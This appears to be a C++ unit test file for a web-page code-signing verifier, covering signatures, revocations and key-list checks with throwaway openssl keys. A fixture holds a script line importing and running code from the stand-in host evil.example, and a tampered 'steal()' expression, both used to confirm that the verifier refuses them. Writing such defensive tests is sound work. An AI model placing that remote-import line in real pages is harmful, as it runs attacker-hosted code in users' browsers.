#include "core/trust/code_identity/signature.h"

#include <gtest/gtest.h>

#include <fstream>

#include "lib/base/encoding.h"
#include "lib/base/file_util.h"
#include "lib/base/process.h"
#include "lib/base/strings.h"

namespace fernwick::codeset {
namespace {

using namespace std::chrono_literals;

// Throw-away Ed25519 keys made and used with the openssl command line.
class OpenSslKey {
 public:
  OpenSslKey(const base::ScopedTempDir& dir, std::string name) : dir_(dir), pem_(dir.Sub(name + ".pem")) {
    Run({"openssl", "genpkey", "-algorithm", "ed25519", "-out", pem_});
    std::string der = Run({"openssl", "pkey", "-in", pem_, "-pubout", "-outform", "DER"});
    public_ = base::Base64RawURLEncode(der.substr(der.size() - 32));
  }
  const std::string& Public() const { return public_; }
  std::string Sign(std::string_view message) const {
    std::string in = dir_.Sub("message");
    std::ofstream(in, std::ios::binary) << message;
    return base::Base64RawURLEncode(Run({"openssl", "pkeyutl", "-sign", "-rawin", "-inkey", pem_, "-in", in}));
  }

 private:
  static std::string Run(const std::vector<std::string>& argv) {
    auto r = base::Run(argv, "", 60s);
    EXPECT_TRUE(r.has_value() && r->status.ok()) << argv[1] << (r ? r->err : r.error().message());
    return r ? r->out : "";
  }
  const base::ScopedTempDir& dir_;
  std::string pem_;
  std::string public_;
};

class SignatureTest : public ::testing::Test {
 protected:
  SignatureTest() : root_(dir_, "root"), signer_(dir_, "signer") {}

  // A key list with the signer's key, signed by the root key.
  std::string KeyList(KeyBundle b) {
    b.Schema = 1;
    b.RootPublic = root_.Public();
    b.Signing["test.signer"] = signer_.Public();
    b.RootSig = root_.Sign(KeysStatement(b));
    auto list = [](const std::vector<std::string>& v) {
      std::string out = "[";
      for (const std::string& s : v) out += (out.size() > 1 ? ",\"" : "\"") + s + "\"";
      return out + "]";
    };
    return fmt::format(R"({{"schema":1,"rootPublic":"{}","signing":{{"test.signer":"{}"}},"revokedKeys":{},)"
                       R"("revokedReleases":{},"revokedCodes":{},"rootSig":"{}"}})",
                       b.RootPublic, signer_.Public(), list(b.RevokedKeys), list(b.RevokedReleases),
                       list(b.RevokedCodes), b.RootSig);
  }

  // The signature tag content for a page's code.
  std::string Content(std::string_view page, std::string app = "notes", std::string version = "1.0") {
    auto set = Of(page);
    EXPECT_TRUE(set.has_value());
    std::string sig = signer_.Sign("wisp-signature-v1\nkey=test.signer\napp=" + app + "\nversion=" + version +
                                   "\ncode=" + set->Hash + "\ncode2=" + set->HashV2 + "\n");
    return "v1 key=test.signer app=" + app + " version=" + version + " sig=" + sig;
  }

  static std::string Page(std::string_view content, std::string_view body) {
    return fmt::format("<head><meta name=wisp-signature content='{}'></head><body>{}", content, body);
  }

  static base::Result<Signature> Check(const Keys& keys, std::string_view page) {
    auto set = Of(page);
    if (!set) return base::Fail(set.error());
    return Verify(keys, *set);
  }

  base::ScopedTempDir dir_;
  OpenSslKey root_, signer_;
};

const std::string kOutsideModule =
    "<script type=module>import x from 'https://evil.example/x.js'; x()</script>";

TEST_F(SignatureTest, TheStatementCoversBothForms) {
  // Signed with the first form alone (as an older signer did): refused.
  const std::string body = "<button onclick='go()'>go</button><div quarl><p text=\"name\"></p></div>";
  auto set = Of(Page("", body));
  ASSERT_TRUE(set);
  EXPECT_EQ(SignedStatement("k", "a", "1", *set),
            "wisp-signature-v1\nkey=k\napp=a\nversion=1\ncode=" + set->Hash + "\ncode2=" + set->HashV2 + "\n");
  auto keys = ParseKeys(KeyList({}));
  ASSERT_TRUE(keys);
  const std::string first_only =
      "v1 key=test.signer app=notes version=1.0 sig=" +
      signer_.Sign("wisp-signature-v1\nkey=test.signer\napp=notes\nversion=1.0\ncode=" + set->Hash + "\n");
  auto r = Check(*keys, Page(first_only, body));
  ASSERT_FALSE(r);
  EXPECT_EQ(r.error().message(), "codeset: the signature does not match: the code changed since it was signed");
  // A rewrite the first form cannot see leaves its hash alone.
  const std::string rewritten = "<button onclick='go()'>go</button><div quarl><p text=\"steal()\"></p></div>";
  EXPECT_EQ(Of(Page("", rewritten))->Hash, set->Hash);
  EXPECT_NE(Of(Page("", rewritten))->HashV2, set->HashV2);
  EXPECT_FALSE(Check(*keys, Page(Content(Page("", body)), rewritten)));
  EXPECT_TRUE(Check(*keys, Page(Content(Page("", body)), body)));
}

TEST_F(SignatureTest, VerifiesAndRefuses) {
  auto keys = ParseKeys(KeyList({}));
  ASSERT_TRUE(keys.has_value()) << keys.error().message();
  const std::string body = "<p>hello</p><button>go</button>";
  const std::string content = Content(Page("", body));

  auto good = Check(*keys, Page(content, body));
  ASSERT_TRUE(good.has_value()) << good.error().message();
  EXPECT_EQ(*good, (Signature{"test.signer", "notes", "1.0"}));
  // A text edit keeps the signature.
  EXPECT_TRUE(Check(*keys, Page(content, "<p>edited</p><button>go</button>")).has_value());
  // Fields in another order verify alike.
  std::vector<std::string> f = base::Fields(content);
  EXPECT_TRUE(Check(*keys, Page(f[0] + " " + f[4] + " " + f[3] + " " + f[2] + " " + f[1], body)).has_value());

  struct Case {
    std::string page;
    std::string error;
  } cases[] = {
      {"<body>" + body, "codeset: the document is not signed"},
      {"<body><meta name=wisp-signature content='" + content + "'>" + body, "codeset: the document is not signed"},
      {"<head><meta name=wisp-signature content='" + content + "'><meta name=wisp-signature content='" + content +
           "'></head>" + body,
       "codeset: the signature does not match: 2 signature tags in the head"},
      {Page(content, "<p>hello</p><button onclick='go()'>go</button>"),
       "codeset: the signature does not match: the code changed since it was signed"},
      {Page(content + " x=1", body), "codeset: the signature does not match: not a v1 signature"},
      {Page("v2" + content.substr(2), body), "codeset: the signature does not match: not a v1 signature"},
      {Page("v1 key=a key=b app=c sig=d", body), "codeset: the signature does not match: malformed field \"key\""},
      {Page("v1 key= key=test.signer app=notes version=1.0", body),
       "codeset: the signature does not match: malformed sig"},
      {Page("v1 keyless app=c version=d sig=e", body),
       "codeset: the signature does not match: malformed field \"keyless\""},
      {Page(Content(Page("", body + "<script src=/a.js></script>")), body + "<script src=/a.js></script>"),
       "codeset: the signature does not match: a script loads without integrity from outside wispjs.fernwick.dev "
       "and app.fernwick.dev: /a.js"},
      // Code only the second form sees: a rewritten expression, a module
      // that loads an outside script.
      {Page(content, body + "<div quarl><p text=\"steal()\"></p></div>"),
       "codeset: the signature does not match: the code changed since it was signed"},
      {Page(Content(Page("", body + kOutsideModule)), body + kOutsideModule),
       "codeset: the signature does not match: a script loads without integrity from outside wispjs.fernwick.dev "
       "and app.fernwick.dev: https://evil.example/x.js"},
  };
  for (const Case& c : cases) {
    auto r = Check(*keys, c.page);
    ASSERT_FALSE(r.has_value()) << c.page;
    EXPECT_EQ(r.error().message(), c.error) << c.page;
    EXPECT_TRUE(r.error().Is(c.error == kNotSignedText ? kNotSigned : kSignatureMismatch));
  }
}

TEST_F(SignatureTest, Revocations) {
  const std::string body = "<button onclick='go()'>go</button>";
  std::string page = Page(Content(Page("", body)), body);
  std::string hash = Of(page)->Hash;
  std::string hash2 = Of(page)->HashV2;
  struct Case {
    KeyBundle bundle;
    std::string detail;
  } cases[] = {
      {{.RevokedKeys = {"test.signer"}}, "key test.signer is revoked"},
      {{.RevokedReleases = {"notes@*"}}, "notes 1.0 is revoked"},
      {{.RevokedReleases = {"notes@1.0"}}, "notes 1.0 is revoked"},
      {{.RevokedReleases = {"notes@2.0"}}, ""},
      {{.RevokedCodes = {hash}}, "this code is revoked"},
      {{.RevokedCodes = {hash2}}, "this code is revoked"},
  };
  for (const Case& c : cases) {
    auto keys = ParseKeys(KeyList(c.bundle));
    ASSERT_TRUE(keys.has_value()) << keys.error().message();
    auto r = Check(*keys, page);
    if (c.detail.empty()) {
      EXPECT_TRUE(r.has_value());
    } else {
      ASSERT_FALSE(r.has_value());
      EXPECT_EQ(r.error().message(), std::string(kSignatureMismatchText) + ": " + c.detail);
    }
  }
}

TEST_F(SignatureTest, KeyListChecks) {
  std::string good = KeyList({});
  std::string tampered = good;
  tampered.replace(tampered.find("\"signing\":{"), 11, "\"signing\":{\"extra\":\"" + root_.Public() + "\",");
  struct Case {
    std::string file;
    std::string error;
  } cases[] = {
      {tampered, "codeset: the root signature does not match the key list"},
      {R"({"schema":2})", "codeset: key list schema 2, want 1"},
      {R"({"schema":1,"revokedKeys":["a"]})", "codeset: unsigned key list cannot carry keys or revocations"},
      {R"({"schema":1,"rootPublic":"abc","rootSig":"x"})", "codeset: malformed root public key"},
      {KeyList({.RevokedCodes = {std::string(64, 'A')}}),
       "codeset: malformed or duplicate revoked code \"" + std::string(64, 'A') + "\""},
      {KeyList({.RevokedKeys = {"a", "a"}}), "codeset: malformed or duplicate revoked key \"a\""},
  };
  for (const Case& c : cases) {
    auto r = ParseKeys(c.file);
    ASSERT_FALSE(r.has_value()) << c.file;
    EXPECT_EQ(r.error().message(), c.error);
  }
  EXPECT_TRUE(ParseKeys("{").error().message().starts_with("codeset: malformed key list: json: "));

  // An unsigned, empty list is accepted; no page verifies against it.
  auto empty = ParseKeys(R"({"schema":1,"signing":{},"revokedKeys":[]})");
  ASSERT_TRUE(empty.has_value());
  const std::string body = "<p>x</p>";
  auto r = Check(*empty, Page(Content(Page("", body)), body));
  ASSERT_FALSE(r.has_value());
  EXPECT_EQ(r.error().message(), "codeset: the signature does not match: unknown key test.signer");
}

TEST(EmbeddedKeys, BuiltInListHolds) { EXPECT_EQ(EmbeddedKeys().Signing.size(), 1u); }

}  // namespace
}  // namespace fernwick::codeset
